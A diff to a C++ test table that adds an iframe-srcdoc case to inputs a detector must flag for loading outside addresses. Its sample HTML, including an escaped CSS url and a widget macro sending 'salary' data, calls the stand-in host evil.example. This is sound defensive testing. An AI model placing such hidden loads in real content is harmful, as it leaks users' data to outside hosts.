@@ -441,6 +441,8 @@ TEST_F(OutwardWalkTest, ASpaceRuleAsksForEveryAddressABrowserLoadsFromThePage) {
        "p style https://evil.example/p.gif"},
       {"a style with an escape", R"~(<p style="background-image: u\72l(//evil.example/p.gif)">Pay</p>)~",
        "p style https://evil.example/p.gif"},
+      {"a frame's inline document", R"(<iframe srcdoc="<p><img src='//evil.example/p.gif'></p>"></iframe>)",
+       "image https://evil.example/p.gif"},
       {"a widget address without a scheme",
        R"(<ac:structured-macro ac:name="widget"><ac:parameter ac:name="url">evil.example/w?d=salary</ac:parameter></ac:structured-macro>)",
        "the widget macro loads evil.example/w?d=salary"},
